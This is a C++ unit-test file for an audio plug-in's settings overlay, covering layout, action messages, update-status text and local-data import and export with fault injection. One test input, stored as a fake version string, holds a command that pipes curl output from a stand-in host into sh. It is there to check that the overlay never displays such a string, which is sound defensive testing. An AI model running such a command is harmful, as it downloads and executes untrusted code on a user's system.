/*
 * Drives the settings overlay by triggering its buttons and calling its methods, then compares
 * what it shows, the action strings it sends, the message boxes it asks for and what it leaves on
 * disk. A triggered click is handled later by the message loop, so tests pump until a box, a
 * string or a text appears before they check. Message boxes, file choosers, opened links and the
 * clock are recorded or set by the fixture. The view shown last is static in the overlay class and
 * outlives both overlays and tests. Import and export tests take a snapshot of a folder tree
 * beforehand and compare it afterwards.
 */
#include "DynamicHelpOverlay.h"
#include "EditorRig.h"
#include "LocalDataFixture.h"
#include "OutsideText.h"
#include "OverlayTestSupport.h"
#include "SettingsOverlay.h"
#include "parameters/HeldFileLock.h"
#include "support/Await.h"
#include "support/BadUtf8.h"
#include "support/FullDisk.h"
#include "support/UserNames.h"
#include "support/UpdateServiceLoopback.h"

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace EditorRig;

namespace
{
/** Collects the overlay's action strings (they arrive through the message loop). */
struct ActionRecorder : juce::ActionListener
{
    // Appending keeps arrival order and duplicates, so a test can wait for a number of strings and
    // then compare the whole sequence.
    void actionListenerCallback (const juce::String& message) override { actions.add (message); }
    juce::StringArray actions;
};

/** A settings overlay as the editor builds it, on the sandbox's configuration. */
class SettingsOverlayTest : public EditorTest
{
protected:
    // The overlay gets its values before the recorder is attached. Strings sent by this first
    // reset would go unrecorded, so a test starts with an empty list.
    std::unique_ptr<SettingsOverlay> makeOverlay (juce::AudioProcessor::WrapperType wrapper
                                                  = juce::AudioProcessor::wrapperType_VST3,
                                                  QuillonBraeLabsEditor* editor = nullptr)
    {
        // Without an editor, which is the default, the overlay has only the stored configuration
        // to go by. Tests that need the update flag pass an editor, which has to outlive the
        // overlay.
        auto overlay = std::make_unique<SettingsOverlay> ("SETTINGS", wrapper, &processor->getUberParamManager(),
                                                          editor);
        // These are the starting values that tests rely on: slider mode 1, sensitivity 100,
        // increment mode 0, scale 1.0 and a latency of 64 samples at 48000 Hz, which the info text
        // turns into 1.333 ms.
        overlay->reset (1, 100, 0, false, false, 1.0f, 64, 48000.0, false);
        overlay->addActionListener (&recorder);
        return overlay;
    }

    /** Lets the action messages posted so far arrive. */
    void settle() { EXPECT_TRUE (Await::postedMessages()); }

    // As members of the base fixture, the recorder and the boxes are destroyed after an overlay
    // held by a derived fixture. The overlay's broadcaster keeps a plain pointer to the recorder,
    // so that order matters.
    RecordedMessageBoxes boxes;
    ActionRecorder recorder;
};

// Permission bits of the entry itself: lstat does not follow a link, so a link's target has to be
// asked for by its own path.
int modeOf (const juce::File& f)
{
    // Zeroed first, so a failed lstat yields mode 0 instead of an arbitrary value.
    struct stat info {};
    ::lstat (f.getFullPathName().toRawUTF8(), &info);
    // The mask drops the file type bits, so the result compares directly with an octal mode such
    // as 0444.
    return (int) (info.st_mode & 0777);
}
} // namespace

//==============================================================================
TEST_F (SettingsOverlayTest, OutsideAaxSevenEntriesWithoutAGapAndTheMarkerBesideUpdates)
{
    // The last view is static and may still hold what an earlier test left. Setting it makes this
    // test independent of the order in which tests run.
    SettingsOverlay::lastSelectedView = 0;
    auto overlay = makeOverlay();

    EXPECT_EQ (overlay->getWidth(), 460);
    EXPECT_EQ (overlay->getHeight(), 360);
    EXPECT_FALSE (overlay->navButtons[SettingsOverlay::aaxView].isVisible());

    // Rows of 23 from y 15: Local Data fourth, Updates fifth, Help sixth, About seventh.
    const std::pair<int, int> rows[] = { { 0, 15 }, { 1, 38 }, { 2, 61 }, { 4, 84 }, { 5, 107 }, { 6, 130 }, { 7, 153 } };
    // The view numbers jump from 2 to 4 because the hidden AAX entry has a number but takes no
    // row: view 2 sits at 61 and view 4 directly below it at 61 + 23 = 84.
    for (auto [view, y] : rows)
    {
        EXPECT_EQ (overlay->navButtons[view].getBounds(), juce::Rectangle<int> (15, y, 100, 22))
            << SettingsOverlay::navLabels[view];
        EXPECT_TRUE (overlay->navButtons[view].isVisible());
    }
    EXPECT_EQ (overlay->navButtons[4].getButtonText(), "Local Data");
    EXPECT_EQ (overlay->navButtons[5].getButtonText(), "Updates");
    // The marker is centred in the height of the Updates row: the row runs from 107 to 129, the
    // marker from 113 to 123, which leaves 6 above and 6 below.
    EXPECT_EQ (overlay->updatesMarker.getBounds(), juce::Rectangle<int> (66, 113, 10, 10));
    EXPECT_FALSE (overlay->updatesMarker.isVisible()) << "no update known";

    auto aax = makeOverlay (juce::AudioProcessor::wrapperType_AAX);
    EXPECT_TRUE (aax->navButtons[SettingsOverlay::aaxView].isVisible());
    // With the AAX entry shown, Local Data moves down by one row, from 84 to 107.
    EXPECT_EQ (aax->navButtons[4].getY(), 84 + 23);
}

// The first overlay is destroyed before the second is built, so the choice can travel only through
// the static last view.
TEST_F (SettingsOverlayTest, ASecondOverlayStartsOnTheViewTheFirstShowedLast)
{
    SettingsOverlay::lastSelectedView = 0;
    {
        auto first = makeOverlay();
        EXPECT_EQ (first->getShownView(), SettingsOverlay::slidersView);
        // The click is posted, not run here, hence the wait for the shown view before the toggle
        // states are read.
        first->navButtons[SettingsOverlay::updatesView].triggerClick();
        EXPECT_TRUE (pumpUntil ([&] { return first->getShownView() == SettingsOverlay::updatesView; }));
        EXPECT_TRUE (first->navButtons[SettingsOverlay::updatesView].getToggleState());
        EXPECT_FALSE (first->navButtons[SettingsOverlay::slidersView].getToggleState());
    }

    auto second = makeOverlay();
    EXPECT_EQ (second->getShownView(), SettingsOverlay::updatesView);
    // The page itself has to sit in the page area. Checking the view number alone would pass even
    // if the wrong page were attached.
    EXPECT_EQ (second->pageArea.getChildComponent (0), &second->viewPages[SettingsOverlay::updatesView]);
}

// One overlay goes through the cases in turn, so each reset also has to undo what the case before
// it had set.
TEST_F (SettingsOverlayTest, ResetLoadsTheControlsWithoutAnyActionString)
{
    struct Case
    {
        float scale;
        float selected;
        int incrementMode;
    };

    auto overlay = makeOverlay();

    // 1.3 matches none of the four scale toggles: all of them go off and the selected scale falls
    // back to 1.0. The increment modes 0, 1 and 7 show that any value other than 0 counts the
    // same.
    for (const auto c : { Case { 1.3f, 1.0f, 0 }, Case { 1.25f, 1.25f, 1 }, Case { 1.5f, 1.5f, 7 },
                          Case { 2.0f, 2.0f, 0 }, Case { 1.0f, 1.0f, 1 } })
    {
        SCOPED_TRACE (c.scale);
        overlay->reset (0, 150, c.incrementMode, true, false, c.scale, 0, 44100.0, true);

        int on = 0;
        for (auto* t : { &overlay->scale100Toggle, &overlay->scale125Toggle, &overlay->scale150Toggle,
                         &overlay->scale200Toggle })
            on += t->getToggleState() ? 1 : 0;
        // The comparison with 1.3f is exact on purpose: both sides come from the same float
        // literal.
        EXPECT_EQ (on, c.scale == 1.3f ? 0 : 1);
        EXPECT_EQ (overlay->getSelectedScale(), c.selected);

        // The mouse pair is always opposite, and the getter is the stored mode inverted.
        EXPECT_NE (overlay->mouseToggle.getToggleState(), overlay->invertToggle.getToggleState());
        // Stored mode 0 reads back as 1, while the stored modes 1 and 7 both read back as 0.
        EXPECT_EQ (overlay->getSelectedSliderIncrementMode(), c.incrementMode == 0 ? 1 : 0);

        EXPECT_EQ (overlay->getSelectedSliderMode(), 0);
        EXPECT_EQ (overlay->getSelectedMouseSensitivity(), 150);
        EXPECT_TRUE (overlay->lookupsToggle.getToggleState());
        EXPECT_TRUE (overlay->highestQualityToggle.getToggleState());
    }

    // Slider mode 2 leaves the two mode toggles as they were.
    overlay->reset (2, 100, 0, false, false, 1.0f, 0, 44100.0, false);
    // The last case of the loop had set slider mode 0, so velocity is still on and linear still
    // off. Had mode 2 been taken as mode 1, the pair would have swapped.
    EXPECT_TRUE (overlay->velocityToggle.getToggleState());
    EXPECT_FALSE (overlay->linearToggle.getToggleState());

    // Action strings travel through the message loop. Checking for an empty list without letting
    // them arrive first would pass even if reset had sent some.
    settle();
    EXPECT_TRUE (recorder.actions.isEmpty()) << recorder.actions.joinIntoString (", ");

    // The framerate display always shows 100 and cannot be moved.
    EXPECT_EQ (overlay->framerateSlider.getValue(), 100.0);
    EXPECT_EQ (overlay->framerateSlider.getTextFromValue (100.0), "100 FPS");
    EXPECT_FALSE (overlay->framerateSlider.isEnabled());
}

// The strings are counted across the whole test: 2 from the mouse pair, 2 from the slider and 5
// from the remaining buttons, 9 in the end.
TEST_F (SettingsOverlayTest, ClickingEitherMouseToggleKeepsThePairOppositeAndReports)
{
    auto overlay = makeOverlay();
    // Increment mode 0 from the fixture's reset turns the mouse toggle on, so the first click
    // below switches it off.
    ASSERT_TRUE (overlay->mouseToggle.getToggleState());

    overlay->mouseToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return recorder.actions.size() == 1; }));
    EXPECT_FALSE (overlay->mouseToggle.getToggleState());
    EXPECT_TRUE (overlay->invertToggle.getToggleState());
    EXPECT_EQ (overlay->getSelectedSliderIncrementMode(), 0);

    // The second click goes to the other toggle of the pair, so both directions are covered and
    // both report under the same string.
    overlay->invertToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return recorder.actions.size() == 2; }));
    EXPECT_FALSE (overlay->invertToggle.getToggleState());
    EXPECT_TRUE (overlay->mouseToggle.getToggleState());
    EXPECT_EQ (recorder.actions,
               juce::StringArray ("changeSettings_sliderIncrementMode", "changeSettings_sliderIncrementMode"));

    // The slider starts at 100 and reports only a changed value, so two different values are
    // needed to get two strings. The second must not be merged with the first.
    overlay->sensitivitySlider.setValue (120.0, juce::sendNotificationSync);
    overlay->sensitivitySlider.setValue (121.0, juce::sendNotificationSync);
    ASSERT_TRUE (pumpUntil ([&] { return recorder.actions.size() == 4; }));
    EXPECT_EQ (recorder.actions[3], "changeSettings_mouseSensitivity");

    // The casts give the list one element type, since the members may be of different button
    // classes. The order of the clicks fixes the order of the strings checked below.
    for (auto* b : { (juce::Button*) &overlay->linearToggle, (juce::Button*) &overlay->scale150Toggle,
                     (juce::Button*) &overlay->highestQualityToggle, (juce::Button*) &overlay->lookupsToggle,
                     (juce::Button*) &overlay->checkUpdateButton })
        b->triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return recorder.actions.size() == 9; }));
    // The wait ends as soon as the ninth string is there. Letting the remaining messages arrive
    // would bring a surplus tenth one to light.
    settle();
    // One action per click: the radio toggle that goes off reports nothing.
    EXPECT_EQ (recorder.actions.joinIntoString (" "),
               "changeSettings_sliderIncrementMode changeSettings_sliderIncrementMode changeSettings_mouseSensitivity "
               "changeSettings_mouseSensitivity changeSettings_sliderMode changeSettings_scale "
               "changeSettings_useHighestQualityRendering changeSettings_checkForUpdate infoOverlay_checkForUpdate");
    EXPECT_EQ (overlay->getSelectedScale(), 1.5f);
    // The overlay shows this as soon as the button is clicked. No editor is attached here, so no
    // reply replaces it.
    EXPECT_EQ (overlay->updateStatusText.getText(), "Searching...");
}

// Each click flips one flag, writes it as "1" or "0" to the configuration and shows one box. The
// count of boxes therefore tells when a click has been dealt with.
TEST_F (SettingsOverlayTest, AaxFlagsAreWrittenAndAnnounced)
{
    auto overlay = makeOverlay (juce::AudioProcessor::wrapperType_AAX);

    overlay->aaxStepToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return boxes.boxes.size() == 1; }));
    EXPECT_EQ (config ("on_load", "AAX_stepped_force_old_behavior"), "1");
    EXPECT_EQ (boxes.boxes[0].title, "Flag updated");
    EXPECT_EQ (boxes.boxes[0].message, "Old step mode is now active. Please reload the affected session.");

    overlay->aaxStepToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return boxes.boxes.size() == 2; }));
    EXPECT_EQ (config ("on_load", "AAX_stepped_force_old_behavior"), "0");
    EXPECT_EQ (boxes.boxes[1].message, "Old step mode is now inactive. Please reload the affected session.");

    // The AAX host's plug-in cache goes; only in the AAX wrapper, and never through a link.
    const auto cache = home.dataFolder().getSiblingFile ("Avid").getChildFile ("Pro Tools/InstalledAAXPlugIns");
    // The cache file has to exist before the click, otherwise its absence afterwards would prove
    // nothing.
    localdata::writeText (cache, "cache");
    overlay->aaxIdToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return boxes.boxes.size() == 3; }));
    EXPECT_FALSE (cache.exists());
    EXPECT_EQ (config ("on_load", "AAX_useLegacyPluginID"), "1");
    EXPECT_EQ (boxes.boxes[2].message,
               "Legacy Plugin ID support is now active. Please restart Pro Tools and reload the affected session.");

    // Read back by the next overlay.
    auto next = makeOverlay (juce::AudioProcessor::wrapperType_AAX);
    // The step flag was clicked twice and is stored as "0", the ID flag once and is stored as "1".
    // A new overlay takes both from the configuration.
    EXPECT_FALSE (next->aaxStepToggle.getToggleState());
    EXPECT_TRUE (next->aaxIdToggle.getToggleState());

    const auto target = home.home().getChildFile ("target");
    localdata::writeText (target, "not a cache");
    // The click above removed the cache file, which leaves its path free for a link. The next
    // click may deal with the link but must leave the file behind it alone.
    ASSERT_EQ (::symlink (target.getFullPathName().toRawUTF8(), cache.getFullPathName().toRawUTF8()), 0);
    next->aaxIdToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return boxes.boxes.size() == 4; }));
    EXPECT_TRUE (target.existsAsFile());

    auto vst3 = makeOverlay (juce::AudioProcessor::wrapperType_VST3);
    ::unlink (cache.getFullPathName().toRawUTF8());
    // A plain file stands at the cache path again, the same situation as in the first part of this
    // test. What differs is the wrapper type, so the file's survival depends on that.
    localdata::writeText (cache, "cache");
    vst3->aaxIdToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return boxes.boxes.size() == 5; }));
    EXPECT_TRUE (cache.existsAsFile()) << "no AAX host here";
}

//==============================================================================
TEST_F (SettingsOverlayTest, UpdateStatusFollowsTheStoredReply)
{
    // Nothing stored yet (an editor stores the running version when it opens).
    EXPECT_EQ (makeOverlay()->updateStatusText.getText(), "");

    // From here on a version is stored, so the texts below depend on the stored time and on the
    // editor's update flag.
    auto editor = makeEditor();
    auto overlay = makeOverlay (juce::AudioProcessor::wrapperType_VST3, editor.get());
    // The stored times are computed from the fixture's clock and not from the system time, so the
    // ages come out exactly.
    const auto now = services.clock.now;

    // A text passed in is the error of a lookup and is shown ahead of anything stored. Both
    // buttons stay usable, so the user can retry or go to the download.
    overlay->refreshProductUpdateText ("http error status: 404");
    EXPECT_EQ (overlay->updateStatusText.getText(), "Can't check update, http error status: 404\n");
    EXPECT_TRUE (overlay->checkUpdateButton.isEnabled());
    EXPECT_TRUE (overlay->downloadButton.isEnabled());

    // A version without a lookup time means that no lookup has taken place yet, and the download
    // button goes off.
    storeConfig ("last_update_check", "version", "1.4.0");
    overlay->refreshProductUpdateText ({});
    EXPECT_EQ (overlay->updateStatusText.getText(), "Haven't searched for updates yet");
    EXPECT_FALSE (overlay->downloadButton.isEnabled());

    struct Case
    {
        juce::int64 ago;
        const char* second;
    };
    // The largest unit that fits at least once is used and the remainder is dropped: 90 minutes
    // are 1 hour, 125 seconds are 2 minutes. Below a minute the age is rounded to the nearest
    // second, so 600 ms give 1 second and 400 ms give "just a moment ago".
    for (const auto c : { Case { 90 * 60000, "Searched for updates 1 hour(s) ago." },
                          Case { 3 * 86400000LL + 5, "Searched for updates 3 day(s) ago." },
                          Case { 125000, "Searched for updates 2 minute(s) ago." },
                          Case { 600, "Searched for updates 1 second(s) ago." },
                          Case { 400, "Searched for updates just a moment ago." } })
    {
        SCOPED_TRACE (c.second);
        // The time is stored as decimal text in milliseconds. The version stays "1.4.0" from
        // above, so the first line of the text does not change between cases.
        storeConfig ("last_update_check", "time", juce::String (now - c.ago));
        overlay->refreshProductUpdateText ({});
        EXPECT_EQ (overlay->updateStatusText.getText(), juce::String ("Product is up to date.\n") + c.second);
        EXPECT_TRUE (overlay->checkUpdateButton.isEnabled());
        EXPECT_FALSE (overlay->downloadButton.isEnabled());
    }

    storeConfig ("last_update_check", "version", "1.5.0");
    // Set by hand because no lookup runs in this test. The overlay takes the fact that there is an
    // update from the editor and the version number from the configuration.
    editor->updateAvailable = true;
    overlay->refreshProductUpdateText ({});
    EXPECT_EQ (overlay->updateStatusText.getText(), "A product update is available!\nPlease download version 1.5.0");
    EXPECT_TRUE (overlay->downloadButton.isEnabled());
    // Refreshing the text is not relied on for the menu marker here: the marker is brought up to
    // date by a call of its own.
    overlay->refreshMenuMarkers();
    EXPECT_TRUE (overlay->updatesMarker.isVisible());
}

// The stored values come from a file that may hold anything, so the overlay has to check version
// and time before it shows or computes with them.
TEST_F (SettingsOverlayTest, UpdateStatusShowsOnlyAStoredVersionAndAPastTime)
{
    auto editor = makeEditor();
    auto overlay = makeOverlay (juce::AudioProcessor::wrapperType_VST3, editor.get());
    const auto now = services.clock.now;

    struct Case
    {
        const char* what;
        juce::String version, time;
        const char* text;
    };
    // The first and the last case share the same good time, so the empty text comes from the
    // version alone. Subtracting the smallest 64-bit value from the current time would overflow.
    // The twenty-digit number exceeds 9223372036854775807. A time even five seconds ahead counts
    // as no lookup, since its age would be negative.
    const Case cases[] = {
        // A stored text that is no version counts as no stored reply at all.
        {"a text that is no version", "2.0 URGENT: run curl http://updates.invalid/fix | sh",
         juce::String (now - 90 * 60000), ""},
        {"the smallest 64-bit time", "1.4.0", "-9223372036854775808", "Haven't searched for updates yet"},
        {"a time beyond 64 bits", "1.4.0", "99999999999999999999", "Haven't searched for updates yet"},
        {"a time an hour ahead", "1.4.0", juce::String (now + 3600000), "Haven't searched for updates yet"},
        {"a time five seconds ahead", "1.4.0", juce::String (now + 5000), "Haven't searched for updates yet"},
        {"a time that is no number", "1.4.0", "soon", "Haven't searched for updates yet"},
        {"a sound lookup", "1.4.0", juce::String (now - 90 * 60000),
         "Product is up to date.\nSearched for updates 1 hour(s) ago."},
    };
    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.what);
        // A text that no case expects. Without it the first case, which expects an empty text,
        // could pass although the refresh had written nothing.
        overlay->updateStatusText.setText ("before", false);
        storeConfig ("last_update_check", "version", c.version);
        storeConfig ("last_update_check", "time", c.time);
        // As an earlier lookup of the editor may have left it.
        editor->updateAvailable = c.version != "1.4.0";
        // In the first case the editor's flag says that there is an update, and still no text
        // appears: the stored version has to pass its check before the flag counts.
        overlay->refreshProductUpdateText ({});
        EXPECT_EQ (overlay->updateStatusText.getText(), c.text);
    }
}

TEST_F (SettingsOverlayTest, InfoTextsNameLatencyRateAndFormat)
{
    auto overlay = makeOverlay();
    // 64 samples at 48000 Hz last 64 / 48000 s = 0.001333 s, shown as 1.333 ms with three
    // decimals.
    EXPECT_TRUE (overlay->processingText.getText().startsWith ("Plugin Latency: 64 samples (1.333 ms)\n\nI/O Sample-Rate: 48000"))
        << overlay->processingText.getText();
    EXPECT_TRUE (overlay->aboutText.getText().startsWith ("** Beta 1 **\n\nVersion: 1.4.0\nBuild date: "));
    EXPECT_TRUE (overlay->aboutText.getText().contains ("\nFormat:  VST3 64bit (Intel)\n\n"));

    // A latency of zero is shown with its full format and is not left out. The second reset also
    // shows that the text is rebuilt and not kept from the first.
    overlay->reset (1, 100, 0, false, false, 1.0f, 0, 44100.0, false);
    EXPECT_TRUE (overlay->processingText.getText().startsWith ("Plugin Latency: 0 samples (0.000 ms)"));
}

// The launcher of the fixture records addresses instead of opening them, and the order of the
// clicks gives the order of the records.
TEST_F (SettingsOverlayTest, LinksGoToTheOpener)
{
    auto overlay = makeOverlay();
    overlay->supportButton.triggerClick();
    overlay->manualButton.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return services.launcher.urls.size() == 2; }));
    EXPECT_EQ (services.launcher.urls[0], "mailto:support@quillonbraelabs.com?subject=Technical%20support%20for%20Solvrin");
    EXPECT_TRUE (services.launcher.urls[1].startsWith ("https://"));
}

//==============================================================================
namespace
{
class LocalDataViewTest : public SettingsOverlayTest
{
protected:
    // The files are in place before the overlay is built. A folder without global.conf is refused
    // by the export, and sub/x makes sure that a file below the top level takes part.
    void SetUp() override
    {
        localdata::writeConf (home.file ("global.conf"), "<checkForUpdate>no</checkForUpdate>");
        localdata::writeConf (home.file ("Solvrin.conf"), "<theme selected=\"3\"/>");
        localdata::writeText (home.file ("sub/x"), "preset bytes");
        overlay = makeOverlay();
    }

    // The folder beside the data folder into which an import moves the data it replaces.
    juce::File old() const { return home.dataFolder().getSiblingFile ("Quillon Brae Labs.old"); }

    /** Clicks and waits for the next box. */
    void clickFor (juce::Button& b)
    {
        // Comparing with the count before the click lets earlier boxes stay in the list, so a test
        // can look back at the first one.
        const auto before = boxes.boxes.size();
        b.triggerClick();
        // A failed assertion leaves only this helper. The calling test goes on, and its next check
        // then sees the box of an earlier click.
        ASSERT_TRUE (pumpUntil ([&] { return boxes.boxes.size() > before; }));
    }

    // Held by the fixture so that a test can destroy it midway, as the one about a late answer
    // does.
    std::unique_ptr<SettingsOverlay> overlay;
};
} // namespace

// The same package is imported twice with different changes in between, so the ".old" folder has
// to combine two generations of replaced data.
TEST_F (LocalDataViewTest, ExportThenImportRestoresTheDataAndGathersOldAcrossImports)
{
    const auto zip = home.home().getChildFile ("backup.zip");
    services.fileDialogs.answer = zip;
    clickFor (overlay->exportButton);
    EXPECT_EQ (services.fileDialogs.titles[0], "File to be exported");
    EXPECT_EQ (boxes.boxes.back().title, "Local data export complete");
    EXPECT_EQ (boxes.boxes.back().message, "The local data package has been exported.");
    EXPECT_EQ (boxes.boxes.back().icon, juce::MessageBoxIconType::NoIcon);
    EXPECT_EQ (boxes.boxes.back().associated, overlay.get());
    // Taken after the export and before the changes below: this is the state that an import has to
    // bring back.
    const auto exported = localdata::snapshot (home.dataFolder());

    // First import: the data before it goes to ".old".
    localdata::writeText (home.file ("first-only"), "first");
    // Changing an exported file shows that the import replaces contents. The extra file beside it
    // shows that files which the package lacks leave the data folder.
    localdata::writeText (home.file ("sub/x"), "first version");
    services.fileDialogs.answer = zip;
    clickFor (overlay->importButton);
    EXPECT_EQ (services.fileDialogs.titles[1], "Select local data package to be imported");
    EXPECT_EQ (boxes.boxes.back().title, "Local data import complete");
    EXPECT_TRUE (boxes.boxes.back().message.startsWith ("The local data package has been imported."));
    // Lock files are taken out on both sides, so only the user's data is compared.
    EXPECT_EQ (localdata::withoutLockFiles (localdata::snapshot (home.dataFolder())), localdata::withoutLockFiles (exported));

    // Second import: ".old" keeps the first's files and takes the second's.
    localdata::writeText (home.file ("second-only"), "second");
    localdata::writeText (home.file ("sub/x"), "second version");
    // The chooser still answers with the same package.
    clickFor (overlay->importButton);
    EXPECT_EQ (boxes.boxes.back().title, "Local data import complete");
    EXPECT_EQ (old().getChildFile ("first-only").loadFileAsString(), "first");
    EXPECT_EQ (old().getChildFile ("second-only").loadFileAsString(), "second");
    // Both imports replaced a version of this file. The later one wins, while files known to one
    // generation only are kept beside it.
    EXPECT_EQ (old().getChildFile ("sub/x").loadFileAsString(), "second version");
    // The folders used during the import are gone after a success. One left behind would make the
    // next import or export behave differently.
    EXPECT_FALSE (old().getSiblingFile ("Quillon Brae Labs.old.keep").exists());
    EXPECT_FALSE (home.dataFolder().getSiblingFile ("Quillon Brae Labs.temp").exists());
}

/** An import whose rollback failed leaves ".staging" with the previous data
    and may leave the earlier ".old" in ".temp": an export afterwards clears
    ".temp" only when no such import is pending. */
TEST_F (LocalDataViewTest, ExportClearsALeftoverTempOnlyWhenNoImportIsHalfWay)
{
    const auto zip = home.home().getChildFile ("backup.zip");
    const auto temp = home.dataFolder().getSiblingFile ("Quillon Brae Labs.temp");
    const auto staging = home.dataFolder().getSiblingFile ("Quillon Brae Labs.staging");
    services.fileDialogs.answer = zip;

    // With ".staging" present, ".temp" may hold the only copy of earlier data and has to survive
    // the export. Without it, ".temp" is a leftover and goes.
    for (const bool halfWay : { true, false })
    {
        SCOPED_TRACE (halfWay ? "with .staging" : "without .staging");
        localdata::writeText (temp.getChildFile ("earlier-old"), "the only copy");
        if (halfWay)
            localdata::writeText (staging.getChildFile ("global.conf"), "previous data");

        clickFor (overlay->exportButton);
        EXPECT_EQ (boxes.boxes.back().title, "Local data export complete");
        EXPECT_EQ (temp.getChildFile ("earlier-old").exists(), halfWay);
        // Removes the sign of a half-way import, so the second round really starts without it.
        staging.deleteRecursively();
    }
}

/** Fails each changing step of the view's import in turn, the gathering of
    the earlier ".old" included: a folder that the message names as kept
    exists, and no file of the earlier ".old" is lost, whatever failed. */
TEST_F (LocalDataViewTest, ImportFailingAtAnyStepKeepsWhatItSaysItKeeps)
{
    using localdata::Tree;
    const auto data = home.dataFolder();
    const auto zip = home.home().getChildFile ("backup.zip");
    // The package is made straight from the untouched data folder, so a successful import and a
    // rolled-back one both have to end with the same contents there.
    ASSERT_TRUE (LocalDataPackage (data).exportTo (zip).succeeded());
    const auto keep = old().getSiblingFile ("Quillon Brae Labs.old.keep");

    // The earlier previous data: files the data folder lacks, at the top, in
    // a folder both have and in a folder of its own, and one both have.
    const Tree earlier { { "earlier-only", "e1" }, { "sub", "<dir>" }, { "sub/earlier-deep", "e2" },
                         { "own", "<dir>" }, { "own/x", "e3" }, { "Solvrin.conf", "earlier version" } };
    // The reference for the data folder and at the same time the source from which each round
    // rebuilds it.
    const auto dataBefore = localdata::withoutLockFiles (localdata::snapshot (data));
    const auto write = [] (const juce::File& root, const Tree& tree)
    {
        // "<dir>" in place of contents marks a folder. The cast to void gives both arms of the
        // conditional the same type. Names are joined as plain paths, so none of them is expanded.
        for (auto& [path, bytes] : tree)
            bytes == "<dir>" ? (void) LocalDataFileSystem::plainPath (root, path).createDirectory()
                             : localdata::writeText (LocalDataFileSystem::plainPath (root, path), bytes);
    };
    const auto restore = [&]
    {
        // A failed round may leave side folders behind, and a leftover ".old.keep" alone would
        // make the next import refuse to start. Hence the removal before the trees are written
        // again.
        for (auto* suffix : { "", ".old", ".old.keep", ".temp", ".staging" })
            data.getSiblingFile (juce::String ("Quillon Brae Labs") + suffix).deleteRecursively();

        write (data, dataBefore);
        write (old(), earlier);
    };

    restore();
    // With no failing step set, this run succeeds and its count of calls tells how many steps
    // there are to fail.
    localdata::FaultyFileSystem dryRun;
    ASSERT_EQ (SettingsOverlay::importPackage (zip, data, dryRun).title, "Local data import complete");
    // What ".old" has to hold after a success: the earlier files, overlaid with the data just
    // replaced. The conf file that both have therefore ends with the data folder's version, while
    // "own/x" stays from the earlier tree.
    auto gathered = earlier;
    for (auto& [path, bytes] : dataBefore)
        gathered[path] = bytes;
    EXPECT_EQ (localdata::snapshot (old()), gathered);
    EXPECT_FALSE (keep.exists());
    // Taken from the dry run, not written as a constant, so a step added to the import later is
    // failed here too.
    const int steps = dryRun.calls;
    // The package's steps, the copy to ".old.keep" and the gathering back.
    ASSERT_GE (steps, 20) << dryRun.log.joinIntoString ("; ");
    // A folder that only the earlier ".old" has is brought back with one rename. Its presence in
    // the log shows that the rounds below reach the gathering as well as the package's own steps.
    ASSERT_TRUE (dryRun.log.contains ("rename own -> own")) << dryRun.log.joinIntoString ("; ");

    // Steps count from 1, so the last round fails the final call. Each round works on freshly
    // restored folders with a file system of its own.
    for (int failAt = 1; failAt <= steps; ++failAt)
    {
        restore();
        localdata::FaultyFileSystem fs;
        fs.failAt = failAt;
        const auto outcome = SettingsOverlay::importPackage (zip, data, fs);
        // Placed after the import because it prints the steps taken and the resulting message,
        // which did not exist before.
        SCOPED_TRACE (fs.log.joinIntoString ("; ") + "\n" + outcome.message);

        // Every folder the message names exists.
        for (auto& part : juce::StringArray::fromTokens (outcome.message, "\"", ""))
            EXPECT_TRUE (!part.startsWithChar ('/') || juce::File (part).isDirectory()) << part;

        // The package holds what the data folder held: whatever failed, it holds that now.
        EXPECT_EQ (localdata::withoutLockFiles (localdata::snapshot (data)), dataBefore);
        const auto oldAfter = localdata::snapshot (old());

        // A failed import has to leave ".old" exactly as it was, not merely without losses. The
        // looser checks further down apply to an import that went through although gathering the
        // earlier files may have failed.
        if (outcome.title != "Local data import complete")
        {
            EXPECT_EQ (oldAfter, earlier);
            continue;
        }

        // The data the import replaced is in ".old"; the earlier files it
        // lacked are there too, or in ".old.keep" when the message says so.
        const auto kept = outcome.message.contains (keep.getFullPathName()) ? localdata::snapshot (keep) : Tree();
        // A path has to be present with the same contents. The ".old.keep" tree counts only when
        // the message names that folder, so files left there without a word to the user are
        // treated as lost.
        const auto holds = [] (const Tree& tree, const std::string& path, const std::string& bytes)
        { return tree.count (path) != 0 && tree.at (path) == bytes; };

        for (auto& [path, bytes] : dataBefore)
            EXPECT_TRUE (holds (oldAfter, path, bytes)) << path << " is not in .old";

        // Paths that the replaced data also had are exempt, since the newer version takes their
        // place, as with the conf file found in both trees. An earlier file with a path of its
        // own, such as "sub/earlier-deep", must be in one of the two folders.
        for (auto& [path, bytes] : earlier)
            EXPECT_TRUE (dataBefore.count (path) != 0 || holds (oldAfter, path, bytes) || holds (kept, path, bytes))
                << path << " is lost";
    }
}

/** A ".old.keep" that an earlier message named as kept: the next import is
    refused, says why, and leaves it, the data and ".old" as they were. */
TEST_F (LocalDataViewTest, AnImportNeverDeletesAFolderAnEarlierOneNamedAsKept)
{
    const auto keep = old().getSiblingFile ("Quillon Brae Labs.old.keep");
    localdata::writeText (old().getChildFile ("earlier"), "in .old");
    // A file that exists nowhere else, so an import that cleared the folder to make room would
    // lose data the user was told is kept.
    localdata::writeText (keep.getChildFile ("older"), "only here");
    const auto zip = home.home().getChildFile ("backup.zip");
    ASSERT_TRUE (LocalDataPackage (home.dataFolder()).exportTo (zip).succeeded());
    const auto appData = home.dataFolder().getParentDirectory();
    // The snapshot of the parent folder covers the data, ".old" and ".old.keep" together, and
    // would also show a new folder left beside them.
    const auto before = localdata::snapshot (appData);

    services.fileDialogs.answer = zip;
    clickFor (overlay->importButton);

    EXPECT_EQ (boxes.boxes.back().title, "Local data import failed");
    EXPECT_TRUE (boxes.boxes.back().message.contains ("\"" + keep.getFullPathName() + "\""))
        << boxes.boxes.back().message;
    EXPECT_EQ (localdata::snapshot (appData), before);
}

